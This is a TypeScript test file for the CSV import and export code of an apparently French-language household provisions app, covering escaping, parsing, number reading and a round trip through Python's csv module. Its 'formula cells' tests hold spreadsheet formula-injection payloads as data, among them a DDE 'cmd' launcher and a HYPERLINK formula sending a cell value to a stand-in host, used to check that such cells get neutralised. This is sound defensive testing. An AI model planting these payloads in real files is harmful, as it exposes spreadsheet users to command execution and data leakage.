import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, describe, expect, it } from 'vitest';
import { CATALOGUE, type Enregistrement } from '../core/catalogue';
import {
  analyserLigne,
  BOM,
  decouperLignes,
  decouperLignesNumerotees,
  echapperCellule,
  enregistrementDepuisLigne,
  lireEntete,
  lireNombre,
  NombreRefuse,
  nomFichierCsv,
  texteCsv,
  texteDepuisOctets,
} from './csv';

const provisions = CATALOGUE[0];
const maintenant = new Date(2026, 10, 24, 9, 30, 0, 4821);

// One table for both directions: the value, the cell written, and the line read back with ";".
describe.each([
  { cas: 'plain text', valeur: 'Riz parfumé', cellule: 'Riz parfumé' },
  { cas: 'number', valeur: 17500, cellule: '17500' },
  { cas: 'decimal', valeur: 10.5, cellule: '10.5' },
  { cas: 'absent', valeur: undefined, cellule: '' },
  { cas: 'semicolon', valeur: 'Sel; sucre', cellule: '"Sel; sucre"' },
  { cas: 'double quote', valeur: 'Riz "long"', cellule: '"Riz ""long"""' },
  { cas: 'line break', valeur: 'Cellier\r\nétagère du haut', cellule: '"Cellier\r\nétagère du haut"' },
  { cas: 'comma only', valeur: '1,5 kg', cellule: '1,5 kg' },
])('cell: $cas', ({ valeur, cellule }) => {
  it('is escaped only when it must be, and read back unchanged', () => {
    expect(echapperCellule(valeur)).toBe(cellule);
    const ligne = ['avant', echapperCellule(valeur), 'après'].join(';');
    expect(analyserLigne(ligne, ';')).toEqual(['avant', valeur === undefined ? '' : String(valeur), 'après']);
  });
});

// Cells a spreadsheet would run as formulas: written after an apostrophe, read back as typed. The file
// goes through export, line cutting, cell parsing and record reading, as a real round trip does.
describe('formula cells', () => {
  const designation = provisions.champs.find((c) => c.cle === 'designation')!;
  const prix = provisions.champs.find((c) => c.cle === 'prix_unitaire')!;
  it.each([
    { cas: 'command', texte: "+41+cmd|' /C calc'!A0", cellule: "'+41+cmd|' /C calc'!A0" },
    { cas: 'link', texte: '=HYPERLINK("http://x.example/?"&A1;"clic")', cellule: '"\'=HYPERLINK(""http://x.example/?""&A1;""clic"")"' },
    { cas: 'minus', texte: '-2+3+cmd|x', cellule: "'-2+3+cmd|x" },
    { cas: 'at sign', texte: '@SUM(1+1)*cmd', cellule: "'@SUM(1+1)*cmd" },
    { cas: 'tab', texte: '\t=1+1', cellule: "'\t=1+1" },
    { cas: 'carriage return', texte: '\r=1+1', cellule: '"\'\r=1+1"' },
    { cas: 'an apostrophe already', texte: "'=1+1", cellule: "''=1+1" },
    { cas: 'plain apostrophe text', texte: "'Aïcha", cellule: "''Aïcha" },
    { cas: 'a negative amount typed as text', texte: '-1500', cellule: "'-1500" },
    { cas: 'formula sign later on', texte: 'Riz = 2 sacs', cellule: 'Riz = 2 sacs' },
  ])('$cas', ({ texte, cellule }) => {
    expect(echapperCellule(texte)).toBe(cellule);
    const ecrit = texteCsv(provisions, [{ designation: texte }]).slice(BOM.length);
    expect(ecrit.split('\r\n')[1].split(';')[provisions.champs.indexOf(designation)]).toBe(cellule.split(';')[0]);
    const { lignes, separateur, colonnes } = lireEntete(provisions, ecrit);
    const cellules = analyserLigne(lignes[1], separateur);
    expect(enregistrementDepuisLigne(provisions, colonnes, cellules, maintenant).designation).toBe(texte);
  });

  it('keeps a negative number bare, and reads it back as a number either way', () => {
    expect(echapperCellule(-1500)).toBe('-1500');
    const { colonnes } = lireEntete(provisions, 'Prix unitaire;Produit / Denrée');
    expect(colonnes[0]).toBe(prix);
    for (const cellule of ['-1500', "'-1500"]) {
      expect(enregistrementDepuisLigne(provisions, colonnes, [cellule, 'x'], maintenant).prix_unitaire).toBe(-1500);
    }
  });

  it('leaves a hand-made apostrophe alone when no formula sign follows', () => {
    const { colonnes } = lireEntete(provisions, 'Produit / Denrée');
    expect(enregistrementDepuisLigne(provisions, colonnes, ["'Aïcha"], maintenant).designation).toBe("'Aïcha");
  });
});

describe('line parsing', () => {
  it.each([
    { cas: 'spaces trimmed, inside quotes too', ligne: '  a ;"  b  " ; c', sep: ';', cellules: ['a', 'b', 'c'] },
    { cas: 'comma separator', ligne: 'Riz,"17 500",Marché', sep: ',', cellules: ['Riz', '17 500', 'Marché'] },
    { cas: 'comma kept inside quotes', ligne: '"10,5",x', sep: ',', cellules: ['10,5', 'x'] },
    { cas: 'quote starting mid-cell', ligne: 'a"b;c"d;e', sep: ';', cellules: ['ab;cd', 'e'] },
    { cas: 'empty cells', ligne: ';;', sep: ';', cellules: ['', '', ''] },
  ])('$cas', ({ ligne, sep, cellules }) => {
    expect(analyserLigne(ligne, sep)).toEqual(cellules);
  });

  it('cuts lines outside quotes only, drops blank ones and refuses an unclosed quote', () => {
    expect(decouperLignes('a;b\r\n\r\n  \n"x\r\ny";z\n')).toEqual(['a;b', '"x\r\ny";z']);
    // Row numbers as a spreadsheet shows them: blank rows count, a break inside quotes does not.
    expect(decouperLignesNumerotees('a;b\r\n\r\n  \n"x\r\ny";z\nc').map((l) => l.numero)).toEqual([1, 4, 5]);
    expect(() => decouperLignes('a;b\r\n"x;y\r\nc;d')).toThrow();
  });
});

// The form's number rule: quantities and amounts are whole, a "decimal" field takes "," or "." as its mark.
describe('number reading', () => {
  const quantite = { libelle: 'Quantité stock', type: 'entier' } as const;
  const decimal = { libelle: 'Poids (kg)', type: 'decimal' } as unknown as typeof quantite;
  const entierAttendu = (c: string) => `Le champ « Quantité stock » attend un nombre entier, sans virgule ni point (« ${c} »).`;
  const pasUnNombre = (c: string) => `Le champ « Quantité stock » n'accepte que des chiffres (« ${c} »).`;
  it.each([
    { cellule: '17 500', entier: 17500, decimale: 17500 },
    { cellule: '17\u00a0500', entier: 17500, decimale: 17500 },
    { cellule: '1\u202f250\u202f000 FCFA', entier: 1250000, decimale: 1250000 },
    { cellule: '1 250 000 FCFA', entier: 1250000, decimale: 1250000 },
    { cellule: '1.250.000', entier: 1250000, decimale: 1250000 },
    { cellule: '-3', entier: -3, decimale: -3 },
    { cellule: '', entier: 0, decimale: 0 },
    { cellule: '1,5', entier: entierAttendu('1,5'), decimale: 1.5 },
    { cellule: '10.5', entier: entierAttendu('10.5'), decimale: 10.5 },
    { cellule: '2\u00a0500,75', entier: entierAttendu('2\u00a0500,75'), decimale: 2500.75 },
    { cellule: 'abc', entier: pasUnNombre('abc'), decimale: undefined },
    { cellule: '0x10', entier: pasUnNombre('0x10'), decimale: undefined },
    { cellule: 'Infinity', entier: pasUnNombre('Infinity'), decimale: undefined },
    { cellule: '1,234,5', entier: pasUnNombre('1,234,5'), decimale: undefined },
  ])('$cellule', ({ cellule, entier, decimale }) => {
    const lire = (champ: typeof quantite) => {
      try {
        return lireNombre(cellule, champ);
      } catch (e) {
        expect(e).toBeInstanceOf(NombreRefuse);
        return (e as Error).message;
      }
    };
    expect(lire(quantite)).toBe(entier);
    if (decimale === undefined) expect(lire(decimal)).toMatch(/^Le champ « Poids \(kg\) » n'accepte que des chiffres/);
    else expect(lire(decimal)).toBe(decimale);
  });
});

describe('file text', () => {
  const octets = (t: string) => new TextEncoder().encode(t);
  it('drops the byte order mark and refuses what is not UTF-8 text', () => {
    expect(texteDepuisOctets(octets(`${BOM}Produit;Prix`))).toBe('Produit;Prix');
    expect(() => texteDepuisOctets(new Uint8Array([0x50, 0x72, 0x69, 0x78, 0xe9]))).toThrow(); // "Prixé" in Latin-1
    expect(() => texteDepuisOctets(new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]))).toThrow();
    expect(() => texteDepuisOctets(octets('a;b\u0000c'))).toThrow();
  });

  it('names the file after the module and the local date', () => {
    expect(nomFichierCsv('module1', new Date(2026, 11, 1))).toBe('module1-01-12-2026.csv');
  });
});

describe('records from a file', () => {
  it('matches the header by key or label, fills computed and automatic values', () => {
    const { lignes, separateur, colonnes } = lireEntete(
      provisions,
      'PRIX UNITAIRE,quantite_stock,Produit / Denrée,inconnue,code_article\n"17 500",2,Riz,x,\n',
    );
    expect(separateur).toBe(',');
    expect(colonnes.map((c) => c?.cle)).toEqual(['prix_unitaire', 'quantite_stock', 'designation', undefined, 'code_article']);
    const enr = enregistrementDepuisLigne(provisions, colonnes, analyserLigne(lignes[1], separateur), maintenant);
    expect(enr).toMatchObject({
      est_exemple: false, prix_unitaire: 17500, quantite_stock: 2, designation: 'Riz', valeur_stock: 35000,
      code_article: `ART-2026-${String(maintenant.getTime()).slice(-4)}`, date_achat: '24/11/2026',
    });
    expect(enr).not.toHaveProperty('date_peremption'); // an expiry is never guessed
    expect(enr).not.toHaveProperty('inconnue');
    expect(enr).not.toHaveProperty('lieu_achat');
  });

  it('keeps the computed value out of the file\'s hands', () => {
    const { lignes, separateur, colonnes } = lireEntete(provisions, 'Quantité stock;Prix unitaire;Valeur stock\n3;1000;999999');
    expect(enregistrementDepuisLigne(provisions, colonnes, analyserLigne(lignes[1], separateur), maintenant).valeur_stock).toBe(3000);
  });
});

// A real spreadsheet reader on the other side: Python's csv module with the ";" dialect.
describe('round trip through Python csv', () => {
  const dossier = mkdtempSync(join(tmpdir(), 'domelia-csv-'));
  afterAll(() => rmSync(dossier, { recursive: true, force: true }));
  const python = (script: string, ...args: string[]) => execFileSync('python3', ['-c', script, ...args], { encoding: 'utf8' });

  const enregistrements: Enregistrement[] = [
    { code_article: 'ART-2026-0001', designation: 'Riz "Uncle"; 25 kg', quantite_stock: 2, prix_unitaire: 17500, valeur_stock: 35000,
      date_achat: '24/11/2026', observations: 'Cellier\r\nen haut', statut: 'Disponible' },
    { code_article: 'ART-2026-0002', designation: 'Huile de palme', quantite_stock: 0, prix_unitaire: 10.5, valeur_stock: 0 },
  ];

  it('an exported file reads back every value', () => {
    const fichier = join(dossier, 'export.csv');
    writeFileSync(fichier, texteCsv(provisions, enregistrements), 'utf8');
    const brut = readFileSync(fichier);
    expect([...brut.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(brut.subarray(-2).toString()).not.toBe('\r\n');
    const lu = JSON.parse(python(
      'import csv, json, sys\n' +
      'with open(sys.argv[1], encoding="utf-8-sig", newline="") as f: print(json.dumps(list(csv.reader(f, delimiter=";"))))',
      fichier,
    )) as string[][];
    expect(lu[0]).toEqual(provisions.champs.map((c) => c.libelle));
    const attendu = enregistrements.map((e) => provisions.champs.map((c) => (e[c.cle] === undefined ? '' : String(e[c.cle]))));
    expect(lu.slice(1)).toEqual(attendu);
  });

  it('a file written by Python imports', () => {
    const fichier = join(dossier, 'python.csv');
    python(
      'import csv, sys\n' +
      'with open(sys.argv[1], "w", encoding="utf-8", newline="") as f:\n' +
      '  w = csv.writer(f, delimiter=";")\n' +
      '  w.writerow(["Produit / Denrée", "Prix unitaire", "Quantité stock", "Rangement et notes"])\n' +
      '  w.writerow(["Sel; fin", "2 500", "4", "Boîte \\"bleue\\"\\r\\nplacard"])\n',
      fichier,
    );
    const { lignes, separateur, colonnes } = lireEntete(provisions, texteDepuisOctets(readFileSync(fichier)));
    expect(lignes).toHaveLength(2);
    const enr = enregistrementDepuisLigne(provisions, colonnes, analyserLigne(lignes[1], separateur), maintenant);
    expect(enr).toMatchObject({
      designation: 'Sel; fin', prix_unitaire: 2500, quantite_stock: 4, valeur_stock: 10000, observations: 'Boîte "bleue"\r\nplacard',
    });
  });
});
